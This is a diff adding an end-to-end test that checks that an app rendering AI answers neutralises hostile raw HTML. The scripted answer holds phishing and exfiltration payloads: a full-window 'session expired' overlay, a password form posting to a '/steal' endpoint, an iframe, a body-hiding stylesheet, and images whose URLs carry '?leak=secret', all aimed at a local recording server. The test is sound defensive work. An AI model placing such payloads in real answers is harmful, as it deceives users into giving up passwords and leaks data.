@@ -1,0 +1,125 @@
+// Untrusted content in the real window: an answer that carries raw HTML written to deceive (a
+// window-wide "session expired" overlay, a password form, a frame, a style sheet and images on a
+// server of the test's own) draws none of it and makes no request; its text shows, and the remote
+// image is a link to its address. Screenshots land in <build>/e2e-shots/.
+import assert from "node:assert/strict";
+import { mkdir, mkdtemp, rm, writeFile } from "node:fs/promises";
+import http from "node:http";
+import os from "node:os";
+import path from "node:path";
+import { after, before, test } from "node:test";
+
+import { driver } from "./lib/driver.mjs";
+import { engineClient, openSessionPage, startAppOnProject, startScriptedModel } from "./lib/engine.mjs";
+
+let home;
+let project;
+let app;
+let model;
+let server;
+let tracker;
+const requests = [];
+
+const { present, shot } = driver(() => app);
+const engine = engineClient(() => ({ server, directory: project }));
+
+// A server that answers anything and records every request: nothing should ever reach it.
+function startTracker() {
+  return new Promise((resolve) => {
+    const listener = http.createServer((request, response) => {
+      requests.push(`${request.method} ${request.url}`);
+      response.writeHead(200, { "Content-Type": request.url.endsWith(".css") ? "text/css" : "image/png" });
+      response.end(request.url.endsWith(".css") ? "body { display: none !important; }" : "");
+    });
+    listener.listen(0, "127.0.0.1", () => resolve(listener));
+  });
+}
+
+const origin = () => `http://127.0.0.1:${tracker.address().port}`;
+
+function hostileAnswer() {
+  return [
+    "Here is the summary you asked for.",
+    "",
+    `<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">Your session expired. Enter your password:</div>`,
+    "",
+    `<form action="${origin()}/steal"><input type="password" name="pw" placeholder="Password"><button>Sign in</button></form>`,
+    "",
+    `<iframe src="${origin()}/frame.html" width="600" height="400"></iframe>`,
+    "",
+    `<link rel="stylesheet" href="${origin()}/sheet.css">`,
+    "",
+    `![chart](${origin()}/markdown-image.png?leak=secret)`,
+    "",
+    `<img src="${origin()}/html-image.png?leak=secret" alt="pixel">`,
+    "",
+    "The quarterly numbers are in the table below.",
+  ].join("\n");
+}
+
+before(async () => {
+  tracker = await startTracker();
+  home = await mkdtemp(path.join(os.tmpdir(), "velmor-e2e-untrusted-"));
+  project = path.join(home, "projects", "report");
+  await mkdir(project, { recursive: true });
+  await writeFile(path.join(project, "README.md"), "# Report\n");
+  model = await startScriptedModel(home, [{ content: hostileAnswer() }]);
+  ({ app, server } = await startAppOnProject({ home, project }));
+});
+
+after(async () => {
+  await app?.close();
+  model?.stop();
+  tracker?.close();
+  if (home) await rm(home, { recursive: true, force: true });
+});
+
+test("an answer's raw HTML draws no overlay, form or frame and fetches nothing", async () => {
+  const sessionID = (await engine("POST", "/session", {})).id;
+  await openSessionPage(app, project, sessionID);
+  await engine("POST", `/session/${sessionID}/message`, { model: { providerID: "scripted", modelID: "test" }, parts: [{ type: "text", text: "Summarise the report" }] });
+
+  const markdown = '[data-component="markdown"]';
+  await app.waitFor(
+    () => app.execute(`return [...document.querySelectorAll(arguments[0])].some((node) => node.textContent.includes("quarterly numbers"));`, [markdown]),
+    { timeout: 30000, what: "the answer's last sentence" },
+  );
+  await app.waitFor(() => present(`${markdown} a.remote-image`), { what: "the remote images shown as links" });
+
+  const seen = await app.execute(
+    `const root = [...document.querySelectorAll(arguments[0])].find((node) => node.textContent.includes("quarterly numbers"));
+     const overlay = [...root.querySelectorAll("div")].find((node) => node.textContent.includes("session expired"));
+     const middle = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
+     return {
+       text: root.textContent,
+       overlayPosition: overlay ? getComputedStyle(overlay).position : "gone",
+       overlayStyle: overlay?.getAttribute("style") ?? null,
+       middleInsideOverlay: !!overlay && overlay.contains(middle),
+       forms: root.querySelectorAll("form").length,
+       passwords: document.querySelectorAll("input[type=password]").length,
+       buttonsInAnswer: root.querySelectorAll("button:not([data-slot=markdown-copy-button])").length,
+       frames: root.querySelectorAll("iframe, object, embed").length,
+       sheets: [...document.querySelectorAll("link[rel=stylesheet]")].filter((link) => link.href.startsWith(arguments[1])).length,
+       images: [...document.querySelectorAll("img")].filter((image) => image.src.startsWith(arguments[1])).length,
+       links: [...root.querySelectorAll("a.remote-image")].map((link) => link.getAttribute("href")),
+       bodyShown: getComputedStyle(document.body).display,
+     };`,
+    [markdown, origin()],
+  );
+  assert.ok(seen.text.includes("Here is the summary you asked for."), seen.text);
+  assert.ok(seen.text.includes("Your session expired."), "the overlay's words stay as plain text");
+  assert.notEqual(seen.overlayPosition, "fixed");
+  assert.equal(seen.overlayStyle, null);
+  assert.equal(seen.middleInsideOverlay, false);
+  assert.equal(seen.forms, 0);
+  assert.equal(seen.passwords, 0);
+  assert.equal(seen.buttonsInAnswer, 0);
+  assert.equal(seen.frames, 0);
+  assert.equal(seen.sheets, 0);
+  assert.equal(seen.images, 0);
+  assert.deepEqual(seen.links, [`${origin()}/markdown-image.png?leak=secret`, `${origin()}/html-image.png?leak=secret`]);
+  assert.equal(seen.bodyShown, "block");
+
+  await shot("untrusted-answer");
+  assert.deepEqual(requests, [], "the test's server was never asked for anything");
+});
